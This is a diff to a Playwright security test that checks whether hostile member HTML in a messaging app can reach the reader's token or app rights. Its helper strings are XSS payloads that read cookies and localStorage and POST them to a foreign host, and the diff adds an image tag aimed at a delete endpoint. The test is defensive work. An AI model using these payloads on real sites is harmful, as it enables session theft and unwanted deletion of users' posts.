@@ -1,5 +1,6 @@
 import assert from 'node:assert/strict';
 import { errors } from 'playwright-core';
+import { address } from '../site/data/address.ts';
 import { block, heading, list, paragraph, table } from '../site/data/blocks.ts';
 import { button, exactButton, openFromMore, see } from './find.ts';
 import { openThread } from './messages.ts';
@@ -16,10 +17,14 @@ const attack = (place: string) =>
   `try { loot += JSON.stringify(top.localStorage) + top.document.cookie; rights = 'app'; } catch (refused) {}` +
   `void fetch('${FOREIGN}/ran/${place}/' + rights, { method: 'POST', mode: 'no-cors', body: loot });`;
 
+/** With the reader's token it would delete a post of theirs. */
+const deletion = (place: string) => `${address}/wp-json/tessarine/v1/activity/2001?_method=DELETE&from=${place}`;
+
 /** Without a script element, for which a post is given a web view. */
 const markup = (place: string) =>
   `<p onclick="${attack(place)}"><a href="javascript:${attack(place)}">Press ${place}.</a></p>` +
   `<img src="${FOREIGN}/picture/${place}" width="9" height="9" onerror="${attack(place)}">` +
+  `<img src="${deletion(place)}">` +
   `<iframe src="${FOREIGN}/frame/${place}" width="20" height="20"></iframe>` +
   `<iframe src="javascript:${attack(place)}" width="20" height="20"></iframe>`;
 
@@ -63,6 +68,10 @@ async function watch({ page, site }: Phone) {
       const isMissing = (path: string) => !asked.some((one) => one.startsWith(path));
       await eventually(() => assert.deepEqual(allowed.filter(isMissing), []));
       assert.ok(site.requests.some(({ headers }) => headers['accesstoken']?.startsWith(TOKEN)));
+      const deletions = site.sent('DELETE tessarine/v1/activity/:id');
+      assert.notEqual(deletions.length, 0);
+      const withToken = deletions.filter(({ headers }) => headers['accesstoken']).map(({ url }) => url);
+      assert.deepEqual(withToken, []);
       const withAppRights = asked.filter((path) => path.endsWith('/app'));
       const ofLiveMessage = asked.filter((path) => path.includes('/live'));
       assert.deepEqual({ withAppRights, ofLiveMessage, leaks }, { withAppRights: [], ofLiveMessage: [], leaks: [] });
@@ -117,7 +126,11 @@ onBothPhones('Hostile HTML of members gets neither the app’s rights nor the to
   await press('message');
   await press('clip');
   // Straight from the other's phone, past the site's filters.
-  const live = { thread_id: 2, id: 77, hash: '77', sender_id: 2, content: clip('live') };
+  const picture = deletion('live').replace(address, new URL(page.url()).origin);
+  const live = {
+    ...{ thread_id: 2, id: 77, hash: '77', sender_id: 2, content: clip('live') },
+    ...{ sender_avatar: picture, media: [{ id: 1, thumbnail: picture }] },
+  };
   await until(async () => {
     site.live.say('private-tq-message-thread-2', 'client-tq-pro-before-message-ajax-send', live);
     return page.getByText('Press live.').count();
